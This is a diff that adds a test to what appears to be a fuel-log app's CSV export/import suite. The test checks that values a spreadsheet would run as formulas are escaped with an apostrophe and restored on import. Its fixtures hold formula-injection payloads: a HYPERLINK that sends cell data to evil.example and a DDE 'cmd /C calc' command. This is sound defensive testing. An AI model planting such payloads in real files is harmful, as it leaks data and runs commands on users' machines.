@@ -217,6 +217,37 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
     expect(await otherCosts.entries()).toEqual(listed);
   });
 
+  it('writes a vehicle\'s name and notes that a spreadsheet would run behind an apostrophe, and imports them back as they were', async () => {
+    const nazwa = '=HYPERLINK("http://evil.example/?x="&A1,"Click")';
+    const { kopia } = await openKopia(lang, {
+      ...logOf(lang),
+      auta: [{ nazwa, opis: '', aktywny: 1, synchro: 0 }],
+      tankowania: [{ data: '2024-01-05', przebieg: 10000, ilosc: 40, cena: 6.5, f: 1, r: 0, notatka: '@SUM(1+1)' }],
+    }, undefined, [[1, '2024-01-15', '', 'serwis', 10, "+cmd|' /C calc'!A0"]]);
+    const [refuellings, costs] = await kopia.downloads('eksport', 2);
+    expect(refuellings.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,'@SUM(1+1)`);
+    expect(costs.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-15,,serwis,10,PLN,'+cmd|' /C calc'!A0`);
+    await context?.close();
+
+    const other = await openKopia(lang, { ...logOf(lang), auta: [{ nazwa: 'Opel', opis: '', aktywny: 1, synchro: 0 }], tankowania: [] });
+    for (const file of [refuellings, costs]) {
+      await other.kopia.choose('import', csv(file.name, file.text));
+      const preview = new ImportPreviewPart(other.kopia);
+      await preview.waitShown();
+      expect((await preview.vehicles()).map((v) => v.name)).toEqual([nazwa]);
+      await preview.importButton().click();
+      await other.kopia.infoDialog().waitFor();
+      await other.kopia.closeInfo();
+    }
+    await openDbTool(other.page);
+    const stored = await other.page.evaluate(async () => [
+      await window.dbtool!.query('SELECT a.nazwa, t.notatka FROM tankowanie t JOIN auto a ON a.id = t.id_auto'),
+      await window.dbtool!.query('SELECT a.nazwa, k.notatka FROM koszt k JOIN auto a ON a.id = k.id_auto'),
+    ]);
+    await other.page.evaluate(() => window.dbtool!.release());
+    expect(stored).toEqual([[{ nazwa, notatka: '@SUM(1+1)' }], [{ nazwa, notatka: "+cmd|' /C calc'!A0" }]]);
+  });
+
   it('a file of 10,000 refuellings moves the progress bar while it is read and while it is written', async () => {
     const rows = ['vehicle,date,odometer,amount,price_per_unit,total_cost,full,reserve,consumption,distance_unit,volume_unit,currency'];
     const day0 = Date.UTC(1990, 0, 1);
